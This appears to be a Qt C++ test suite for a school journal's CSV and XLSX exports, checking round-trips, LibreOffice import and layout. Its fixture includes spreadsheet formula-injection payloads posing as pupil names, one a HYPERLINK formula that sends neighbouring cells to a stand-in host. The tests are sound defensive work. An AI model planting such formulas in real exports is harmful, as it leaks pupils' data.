// The exports: the CSV read back equals the class table; the workbook unzipped holds its two
// sheets with the table's and the statistics' cells.

#include <QProcess>
#include <QStandardPaths>
#include <QXmlStreamReader>
#include <QtTest>

#include "journal/lib/export.h"
#include "journal_fixture.h"

using namespace Qt::Literals::StringLiterals;

namespace {

// RFC 4180 read back: fields split at commas outside quotes, "" inside quotes as one ".
QList<QStringList> ReadCsv(const QString& text, bool& wellFormed) {
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    wellFormed = true;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"') {
                field += u'"';
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == u'"') {
            wellFormed = wellFormed && field.isEmpty();
            quoted = true;
        } else if (c == u',') {
            row << field;
            field.clear();
        } else if (c == u'\r' && i + 1 < text.size() && text[i + 1] == u'\n') {
            row << field;
            field.clear();
            rows << row;
            row.clear();
            ++i;
        } else {
            wellFormed = wellFormed && c != u'\n' && c != u'\r';
            field += c;
        }
    }
    wellFormed = wellFormed && !quoted && field.isEmpty() && row.isEmpty();
    return rows;
}

QByteArray Unzipped(const QString& archive, const QString& member) {
    QProcess unzip;
    unzip.start(u"unzip"_s, {u"-p"_s, archive, member});
    if (!unzip.waitForFinished(30'000) || unzip.exitCode() != 0) return {};
    return unzip.readAllStandardOutput();
}

// A sheet's cells by reference ("B2"), shared strings resolved.
QHash<QString, QString> Cells(const QByteArray& sheet, const QStringList& shared) {
    QHash<QString, QString> cells;
    QXmlStreamReader xml(sheet);
    QString ref;
    QString type;
    while (!xml.atEnd()) {
        xml.readNext();
        if (!xml.isStartElement()) continue;
        if (xml.name() == u"c"_s) {
            ref = xml.attributes().value(u"r"_s).toString();
            type = xml.attributes().value(u"t"_s).toString();
        } else if (xml.name() == u"v"_s) {
            const QString value = xml.readElementText();
            cells[ref] = type == u"s"_s ? shared.value(value.toInt()) : value;
        }
    }
    return cells;
}

QStringList SharedStrings(const QByteArray& xmlText) {
    QStringList strings;
    QXmlStreamReader xml(xmlText);
    while (!xml.atEnd()) {
        xml.readNext();
        if (xml.isStartElement() && xml.name() == u"t"_s) strings << xml.readElementText();
    }
    return strings;
}

// One cell of a sheet as a spreadsheet program read it: its type and its value.
struct TOfficeCell {
    QString type;     // "string", "float", "date", ... ; empty for an empty cell
    QString value;    // the text, the number, or the ISO date and time
    QString formula;  // the formula it computes, if it is one
};

// The first sheet of a flat OpenDocument spreadsheet, row by row, trailing empty cells left out.
QList<QList<TOfficeCell>> FirstSheet(const QByteArray& fods) {
    QList<QList<TOfficeCell>> rows;
    QXmlStreamReader xml(fods);
    int tables = 0;
    while (!xml.atEnd()) {
        xml.readNext();
        if (xml.isStartElement() && xml.name() == u"table") {
            if (++tables > 1) break;
        } else if (tables == 1 && xml.isStartElement() && xml.name() == u"table-row") {
            rows.append(QList<TOfficeCell>());
        } else if (tables == 1 && xml.isStartElement() && xml.name() == u"table-cell") {
            const auto attributes = xml.attributes();
            TOfficeCell cell;
            cell.type = attributes.value(u"office:value-type"_s).toString();
            cell.formula = attributes.value(u"table:formula"_s).toString();
            const int repeated =
                std::max(1, attributes.value(u"table:number-columns-repeated"_s).toInt());
            if (cell.type == u"float")
                cell.value = attributes.value(u"office:value"_s).toString();
            else if (cell.type == u"date")
                cell.value = attributes.value(u"office:date-value"_s).toString();
            else
                cell.value = xml.readElementText(QXmlStreamReader::IncludeChildElements).trimmed();
            if (cell.type.isEmpty() && repeated > 100) continue;  // the rest of the row
            for (int i = 0; i < repeated; ++i) rows.last().append(cell);
        }
    }
    for (auto& row : rows)
        while (!row.isEmpty() && row.last().type.isEmpty()) row.removeLast();
    while (!rows.isEmpty() && rows.last().isEmpty()) rows.removeLast();
    return rows;
}

// The files as LibreOffice opens them, each as a flat OpenDocument spreadsheet in `out`/read,
// in one start of it; what it said when that failed.
QString ReadBySpreadsheet(const QString& out, const QStringList& files) {
    const QString office = QStandardPaths::findExecutable(u"soffice"_s);
    if (office.isEmpty()) return u"LibreOffice (libreoffice-calc-nogui) is not installed"_s;
    QProcess soffice;
    soffice.setProcessChannelMode(QProcess::MergedChannels);
    // As a teacher's import dialog would be set: either separator, UTF-8, dates found.
    soffice.start(
        office,
        QStringList{u"-env:UserInstallation=file://"_s + out + u"/profile"_s, u"--headless"_s,
                    u"--norestore"_s, u"--infilter=CSV:44/59,34,76,1,,1033,false,true"_s,
                    u"--convert-to"_s, u"fods"_s, u"--outdir"_s, out + u"/read"_s} +
            files);
    if (!soffice.waitForFinished(180000)) return u"LibreOffice did not finish"_s;
    const QByteArray said = soffice.readAll();
    for (const QString& file : files)
        if (!QFile::exists(out + u"/read/"_s + QFileInfo(file).completeBaseName() + u".fods"_s))
            return QString::fromUtf8(said);
    return {};
}

// Names that a spreadsheet would take for a formula, as a forged log line can carry them, and
// the CSV field each becomes.
const QList<std::pair<QString, QString>> kFormulaNames{
    {u"=HYPERLINK(\"http://x.example/?\"&B3&C3;\"Адкрыць\")"_s,
     u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&B3&C3;\"\"Адкрыць\"\")\""_s},
    {u"+375291112233"_s, u"\"'+375291112233\""_s},
    {u"-1+Ганна"_s, u"\"'-1+Ганна\""_s},
    {u"@SUM(A1:A9)"_s, u"\"'@SUM(A1:A9)\""_s},
    {u"\t=1+1"_s, u"\"'\t=1+1\""_s},
};

// A journal of one run for each pupil's name, all in class 8А.
TJournal JournalOf(const QStringList& pupils) {
    TJournal journal;
    for (const QString& pupil : pupils) {
        TJournalRun run;
        run.studentLine = pupil + u" (8А)"_s;
        SplitStudentLine(run.studentLine, run.pupil, run.className);
        run.when = QDateTime(QDate(2026, 3, 5), QTime(9, 7), Qt::UTC);
        run.points = 41;
        run.seconds = 412;
        run.mark = 7;
        run.computer = u"KLAS-1"_s;
        journal.runs.append(run);
    }
    return journal;
}

}  // namespace

class TestJournalExport : public QObject {
    Q_OBJECT

  private:
    TSmallLesson lesson_;
    QTemporaryDir folder_;
    QTemporaryDir out_;
    TJournal journal_;
    QHash<QString, QByteArray> converted_;  // the exports as LibreOffice read them

  private slots:
    void initTestCase() {
        // Names with what CSV must quote: a comma, a quotation mark.
        lesson_.runs[1].studentLine = u"Іваноў, Ілья \"Ілюша\" (8А)"_s;
        lesson_.protocol.clear();
        QVERIFY(lesson_.WriteTo(folder_.path()));
        journal_ = ReadJournal(folder_.path());
        QCOMPARE(journal_.runs.size(), 4);
    }

    void csv_read_back_equals_the_table() {
        const QByteArray bytes = CsvBytes(journal_, AllRuns(journal_));
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        bool wellFormed = false;
        const QList<QStringList> rows = ReadCsv(QString::fromUtf8(bytes.mid(3)), wellFormed);
        QVERIFY(wellFormed);
        QCOMPARE(rows.size(), 1 + journal_.runs.size());
        QCOMPARE(rows[0], CsvHeader());
        QCOMPARE(rows[0].size(), 11);
        // By class, pupil and date; the pupil's latest run marked, and how each ended.
        const QList<int> order = RegisterOrder(journal_, AllRuns(journal_));
        QCOMPARE(order, (QList<int>{1, 0, 2, 3}));
        for (int i = 0; i < journal_.runs.size(); ++i) {
            const TJournalRun& run = journal_.runs[order[i]];
            const QStringList& row = rows[i + 1];
            QCOMPARE(row.size(), 11);
            QCOMPARE(row[0], run.className);
            QCOMPARE(row[1], run.pupil);
            QCOMPARE(row[2], run.when.toString(u"yyyy-MM-dd HH:mm"_s));
            QCOMPARE(row[3].toInt(), run.points);
            QCOMPARE(row[4], u"66"_s);
            QCOMPARE(row[5].toInt(), run.seconds);
            QCOMPARE(row[6], u"600"_s);
            QCOMPARE(row[7].toInt(), run.mark);
            QCOMPARE(row[8], u"KLAS-1"_s);
            QCOMPARE(row[9].isEmpty(), order[i] == 0);
            QCOMPARE(row[10], JournalEndingText(run.ending));
        }
        QCOMPARE(rows[2][2], u"2026-03-05 09:07"_s);
        QCOMPARE(rows[1][1], u"Іваноў, Ілья \"Ілюша\""_s);

        const QString path = out_.filePath(u"8А.csv"_s);
        QVERIFY(WriteCsv(path, journal_, {0, 2}));
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), CsvBytes(journal_, {0, 2}));
    }

    void xlsx_holds_both_sheets() {
        const QString path = out_.filePath(u"журнал.xlsx"_s);
        const TTaskStatistics statistics = CountTasks(journal_, AllRuns(journal_));
        QString error;
        QVERIFY2(WriteXlsx(path, journal_, AllRuns(journal_), statistics, &error),
                 qPrintable(error));

        const QByteArray workbook = Unzipped(path, u"xl/workbook.xml"_s);
        QVERIFY(workbook.contains("<sheet name=\"Вынікі\""));
        QVERIFY(workbook.contains("<sheet name=\"Тэмы\""));
        const QStringList shared = SharedStrings(Unzipped(path, u"xl/sharedStrings.xml"_s));
        const auto table = Cells(Unzipped(path, u"xl/worksheets/sheet1.xml"_s), shared);
        const QStringList header = CsvHeader();
        const QString columns = u"ABCDEFGHIJK"_s;
        for (int c = 0; c < header.size(); ++c) QCOMPARE(table[columns[c] + u"1"_s], header[c]);
        const QList<int> rowOrder = RegisterOrder(journal_, AllRuns(journal_));
        for (int i = 0; i < journal_.runs.size(); ++i) {
            const TJournalRun& run = journal_.runs[rowOrder[i]];
            const QString row = QString::number(i + 2);
            QCOMPARE(table[u"A"_s + row], run.className);
            QCOMPARE(table[u"B"_s + row], run.pupil);
            QCOMPARE(table[u"D"_s + row].toInt(), run.points);
            QCOMPARE(table[u"E"_s + row], u"66"_s);
            QCOMPARE(table[u"F"_s + row].toInt(), run.seconds);
            QCOMPARE(table[u"H"_s + row].toInt(), run.mark);
            QCOMPARE(table[u"I"_s + row], run.computer);
            QCOMPARE(table.value(u"J"_s + row).isEmpty(), !run.latest);
            QCOMPARE(table.value(u"K"_s + row), JournalEndingText(run.ending));
            // A spreadsheet date: days since 1899-12-30, the time as its fraction.
            const double serial = table[u"C"_s + row].toDouble();
            const QDateTime epoch(QDate(1899, 12, 30), QTime(0, 0), Qt::UTC);
            QCOMPARE(epoch.addSecs(qRound64(serial * 86400)), run.when);
        }
        QVERIFY(!table.contains(u"A6"_s));

        // Ready for a register: every header whole, the header row frozen and filtered, printed
        // landscape one page wide with the header on every page.
        const QByteArray sheet = Unzipped(path, u"xl/worksheets/sheet1.xml"_s);
        QXmlStreamReader xml(sheet);
        int column = 0;
        while (!xml.atEnd()) {
            if (xml.readNext() != QXmlStreamReader::StartElement || xml.name() != u"col") continue;
            const int first = xml.attributes().value(u"min"_s).toInt();
            const int last = xml.attributes().value(u"max"_s).toInt();
            const double width = xml.attributes().value(u"width"_s).toDouble();
            for (int c = first; c <= last; ++c, ++column)
                QVERIFY2(width >= header[c - 1].size() + 1, qPrintable(header[c - 1]));
        }
        QCOMPARE(column, header.size());
        QVERIFY(sheet.contains(
            R"(<pane ySplit="1" topLeftCell="A2" activePane="bottomLeft" state="frozen"/>)"));
        QVERIFY(sheet.contains(R"(<autoFilter ref="A1:K5"/>)"));
        QVERIFY(sheet.contains(R"(<pageSetUpPr fitToPage="1"/>)"));
        QVERIFY(sheet.contains(R"(orientation="landscape")"));
        QVERIFY(sheet.contains(R"(fitToHeight="0")"));
        QVERIFY(
            workbook.contains("<definedName name=\"_xlnm.Print_Titles\" "
                              "localSheetId=\"0\">'Вынікі'!$1:$1</definedName>"));
        QCOMPARE(QSet<QString>(header.begin(), header.end()).size(), header.size());

        // The topics weakest first, each with its given count and share.
        const auto topics = Cells(Unzipped(path, u"xl/worksheets/sheet2.xml"_s), shared);
        const QList<int> order = TopicsWeakestFirst(statistics);
        for (int i = 0; i < order.size(); ++i) {
            const QString row = QString::number(i + 2);
            const TTaskStat& stat = statistics.topics[order[i]];
            QCOMPARE(topics[u"A"_s + row], TopicName(order[i]));
            QCOMPARE(topics[u"C"_s + row].toInt(), stat.given);
            QCOMPARE(topics[u"D"_s + row].toDouble(), stat.Share());
            QCOMPARE(topics[u"E"_s + row].toInt(), stat.all);
            QCOMPARE(topics[u"F"_s + row].toInt(), stat.part);
            QCOMPARE(topics[u"G"_s + row].toInt(), stat.none);
        }
        // Then every task kind.
        QCOMPARE(topics[u"B11"_s], TaskKindName(0));
        QCOMPARE(topics[u"B33"_s], TaskKindName(kJournalTaskKindCount - 1));
    }

    // LibreOffice opens each export as a table: the columns found, numbers as numbers, dates as
    // dates, whatever the separator, names with commas and quotation marks whole. One start
    // of it converts all three files.
    void a_spreadsheet_reads_every_export_data() {
        QTest::addColumn<QString>("name");
        QTest::newRow("CSV with commas") << u"comma"_s;
        QTest::newRow("CSV with semicolons") << u"semicolon"_s;
        QTest::newRow("XLSX") << u"book"_s;
    }

    void a_spreadsheet_reads_every_export() {
        QFETCH(QString, name);
        if (converted_.isEmpty()) {
            const QList<int> all = AllRuns(journal_);
            QVERIFY(WriteCsv(out_.filePath(u"comma.csv"_s), journal_, all));
            QVERIFY(
                WriteCsv(out_.filePath(u"semicolon.csv"_s), journal_, all, nullptr, kCsvSemicolon));
            QVERIFY(
                WriteXlsx(out_.filePath(u"book.xlsx"_s), journal_, all, CountTasks(journal_, all)));
            const QString failed = ReadBySpreadsheet(
                out_.path(), {out_.filePath(u"comma.csv"_s), out_.filePath(u"semicolon.csv"_s),
                              out_.filePath(u"book.xlsx"_s)});
            QVERIFY2(failed.isEmpty(), qPrintable(failed));
            for (const QString& file : {u"comma"_s, u"semicolon"_s, u"book"_s}) {
                QFile read(out_.filePath(u"read/"_s + file + u".fods"_s));
                QVERIFY(read.open(QIODevice::ReadOnly));
                converted_.insert(file, read.readAll());
            }
        }
        const QList<QList<TOfficeCell>> rows = FirstSheet(converted_.value(name));
        QCOMPARE(rows.size(), 1 + journal_.runs.size());
        QStringList header;
        for (const TOfficeCell& cell : rows[0]) header << cell.value;
        QCOMPARE(header, CsvHeader());
        const QList<int> order = RegisterOrder(journal_, AllRuns(journal_));
        for (int i = 0; i < order.size(); ++i) {
            const TJournalRun& run = journal_.runs[order[i]];
            const QList<TOfficeCell>& row = rows[i + 1];
            QVERIFY(row.size() >= 9);
            QCOMPARE(row[0].value, run.className);
            QCOMPARE(row[1].value, run.pupil);
            QCOMPARE(row[2].type, u"date"_s);
            QCOMPARE(row[2].value, run.when.toString(u"yyyy-MM-ddTHH:mm:ss"_s));
            const int numbers[] = {run.points, run.maxPoints, run.seconds, run.allowance, run.mark};
            for (int c = 0; c < 5; ++c) {
                QCOMPARE(row[3 + c].type, u"float"_s);
                QCOMPARE(row[3 + c].value.toInt(), numbers[c]);
            }
            QCOMPARE(row[8].value, run.computer);
        }
    }

    // A name a spreadsheet would run as a formula is written as text: in the CSV with an
    // apostrophe, in quotes; in the workbook as a string cell, as every name. Every other name
    // is written as it always was.
    void a_name_a_spreadsheet_would_run_is_text_data() {
        QTest::addColumn<QString>("pupil");
        QTest::addColumn<QString>("field");
        const char* rows[] = {"=", "+", "-", "@", "TAB"};
        for (qsizetype i = 0; i < kFormulaNames.size(); ++i)
            QTest::addRow("starting with %s", rows[i])
                << kFormulaNames[i].first << kFormulaNames[i].second;
        // A computer's name read from the folder may hold even a CR.
        QTest::newRow("starting with CR") << u"\r=1+1"_s << u"\"'\r=1+1\""_s;
        QTest::newRow("a name") << u"Пятрова Ганна"_s << u"Пятрова Ганна"_s;
        QTest::newRow("a hyphen within")
            << u"Пятрова-Гуляева Ганна"_s << u"Пятрова-Гуляева Ганна"_s;
        QTest::newRow("a comma") << u"Іваноў, Ілья"_s << u"\"Іваноў, Ілья\""_s;
    }

    void a_name_a_spreadsheet_would_run_is_text() {
        QFETCH(QString, pupil);
        QFETCH(QString, field);
        const TJournal journal = JournalOf({pupil});
        QCOMPARE(QString::fromUtf8(CsvBytes(journal, {0}).mid(3)).split(u"\r\n"_s).value(1),
                 u"8А,%1,2026-03-05 09:07,41,66,412,600,7,KLAS-1,так,"_s.arg(field));

        const QString path = out_.filePath(u"name.xlsx"_s);
        QVERIFY(WriteXlsx(path, journal, {0}, {}));
        const QByteArray sheet = Unzipped(path, u"xl/worksheets/sheet1.xml"_s);
        QVERIFY(sheet.contains(R"(<c r="B2" t="s">)"));
        QVERIFY(!sheet.contains("<f>"));
        // A CR as the workbook writes it, in its own escape.
        const QStringList shared = SharedStrings(Unzipped(path, u"xl/sharedStrings.xml"_s));
        QCOMPARE(Cells(sheet, shared).value(u"B2"_s),
                 QString(pupil).replace(u"\r"_s, u"_x000D_"_s));
    }

    // LibreOffice opens the CSV and the workbook with every such name as a text cell, in the
    // CSV with the apostrophe before it, and no formula anywhere. (It keeps a TAB as an element
    // of its own, left out here.)
    void a_spreadsheet_runs_no_name() {
        QStringList pupils, csvNames, bookNames;
        for (const auto& [pupil, field] : kFormulaNames) {
            pupils << pupil;
            bookNames << QString(pupil).remove(u'\t');
            csvNames << u'\'' + bookNames.last();
        }
        const TJournal journal = JournalOf(pupils);
        QTemporaryDir out;
        const QList<int> all = AllRuns(journal);
        QVERIFY(WriteCsv(out.filePath(u"names.csv"_s), journal, all));
        QVERIFY(WriteXlsx(out.filePath(u"names-book.xlsx"_s), journal, all, {}));
        const QString failed = ReadBySpreadsheet(
            out.path(), {out.filePath(u"names.csv"_s), out.filePath(u"names-book.xlsx"_s)});
        QVERIFY2(failed.isEmpty(), qPrintable(failed));
        for (const QString& file : {u"names"_s, u"names-book"_s}) {
            QFile read(out.filePath(u"read/"_s + file + u".fods"_s));
            QVERIFY(read.open(QIODevice::ReadOnly));
            const QList<QList<TOfficeCell>> rows = FirstSheet(read.readAll());
            QCOMPARE(rows.size(), 1 + pupils.size());
            QStringList names;
            for (const QList<TOfficeCell>& row : rows.mid(1)) {
                for (const TOfficeCell& cell : row)
                    QVERIFY2(cell.formula.isEmpty(), qPrintable(cell.formula));
                QCOMPARE(row[1].type, u"string"_s);
                names << row[1].value;
            }
            names.sort();
            QStringList expected = file == u"names" ? csvNames : bookNames;
            expected.sort();
            QCOMPARE(names, expected);
        }
    }

    void unwritable_targets_fail_with_a_reason() {
        QString error;
        QVERIFY(!WriteXlsx(u"/proc/no-such/x.xlsx"_s, journal_, AllRuns(journal_), {}, &error));
        QVERIFY(!error.isEmpty());
        error.clear();
        QVERIFY(!WriteCsv(u"/proc/no-such/x.csv"_s, journal_, AllRuns(journal_), &error));
        QVERIFY(!error.isEmpty());
    }
};

QTEST_GUILESS_MAIN(TestJournalExport)
#include "test_journal_export.moc"
